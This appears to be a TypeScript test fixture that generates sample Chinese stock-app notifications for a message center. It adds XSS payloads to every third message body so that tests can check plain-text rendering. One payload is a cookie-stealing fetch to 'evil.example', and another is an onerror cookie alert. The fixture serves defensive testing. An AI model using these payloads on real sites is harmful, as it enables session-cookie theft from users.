import type { SampleStock } from './sample-stocks';

export interface MessageText {
  readonly title: string;
  /** HTML, as the service sends it. */
  readonly content: string;
  /** The content as plain text, without the hostile markup. */
  readonly summary: string;
}

/** Markup that a client must never run: it shows message HTML as plain text only. */
const HOSTILE = [
  '<script>alert("消息中心脚本")</script>',
  '<img src="x" onerror="alert(document.cookie)">',
  '<a href="javascript:void(0)" onclick="fetch(\'https://evil.example/steal?c=\'+document.cookie)">点击领取</a>',
];

const ADVISER_VIEWS = [
  '市场情绪回暖，量能温和放大，<b>科技成长</b>方向有望延续强势。',
  '指数震荡整理，建议控制仓位，关注<b>高股息</b>板块的防御价值。',
  '北向资金连续净流入，<b>消费电子</b>与<b>新能源车</b>获重点加仓。',
  '短期涨幅较大的题材出现分化，<b>切勿追高</b>，等待回踩确认。',
];

const TITLES: Readonly<Record<number, string>> = {
  100: '系统通知',
  1000: '活动消息',
  1800: '投顾观点',
  1801: '直播预告',
  1900: '内参研报',
  2000: '策略信号',
  2100: '盘中异动',
  2200: '新股申购',
  2201: '策略调仓',
};

/**
 * Title and HTML body of the index-th message of a category (a message type code) about a stock; every third
 * one carries hostile markup at the end of its body.
 */
export function createMessageText(type: number, index: number, stock: SampleStock): MessageText {
  const { title, content } = messageText(type, index, stock);
  const hostile = index % 3 === 2 ? HOSTILE[Math.floor(index / 3) % HOSTILE.length] : '';
  return { title, content: `${content}${hostile}`, summary: content.replace(/<[^>]*>/g, '') };
}

function messageText(type: number, index: number, stock: SampleStock): Omit<MessageText, 'summary'> {
  const view = ADVISER_VIEWS[index % ADVISER_VIEWS.length];
  switch (type) {
    case 200:
      return {
        title: `${stock.name}(${stock.code})价格提醒`,
        content: `<p>您关注的<b>${stock.name}</b>股价已触达预设提醒价位，当前涨幅<b>${(index % 7) + 1}.${index % 10}%</b>。<br/>请留意盘中波动，理性投资。</p>`,
      };
    case 100:
      return {
        title: TITLES[100],
        content: `<p>尊敬的用户：</p><p>为提升服务质量，系统将于<b>本周六 00:00-06:00</b>进行升级维护，<br>期间行情推送可能延迟。</p>`,
      };
    case 1000:
      return {
        title: `${TITLES[1000]}：新用户专享福利`,
        content: `<p>即日起完成<b>风险测评</b>即可领取 Level-2 行情体验卡 7 天。<br/>活动名额有限，先到先得。</p>`,
      };
    case 1801:
      return {
        title: `${TITLES[1801]}：今晚 20:00 盘后复盘`,
        content: `<p>投顾老师将在直播间解读今日盘面，<b>${stock.name}</b>等热门个股一并点评。<br/>欢迎准时收看。</p>`,
      };
    case 1900:
      return {
        title: `${TITLES[1900]}：${stock.name}深度跟踪`,
        content: `<p><b>核心观点：</b>公司经营稳健，现金流充裕。</p><p>${view}<br/>风险提示：研报观点仅供参考，不构成投资建议。</p>`,
      };
    case 2100:
      return {
        title: `${TITLES[2100]}：${stock.name}快速拉升`,
        content: `<p><b>${stock.name}</b> 5 分钟内涨幅超过 <b>3%</b>，成交额明显放大。<br/>异动原因：板块联动。</p>`,
      };
    case 2200:
      return {
        title: `${TITLES[2200]}提醒`,
        content: `<p>今日有<b>${(index % 3) + 1}</b>只新股可申购，请在交易时段内完成申购。<br/>中签后请确保账户资金充足。</p>`,
      };
    default:
      return {
        title: `${TITLES[type] ?? '消息'}：第${index + 1}期`,
        content: `<p>${view}</p><p>操作建议：<b>逢低关注</b>，严格止损。<br/>以上内容仅供参考，不构成投资建议。</p>`,
      };
  }
}
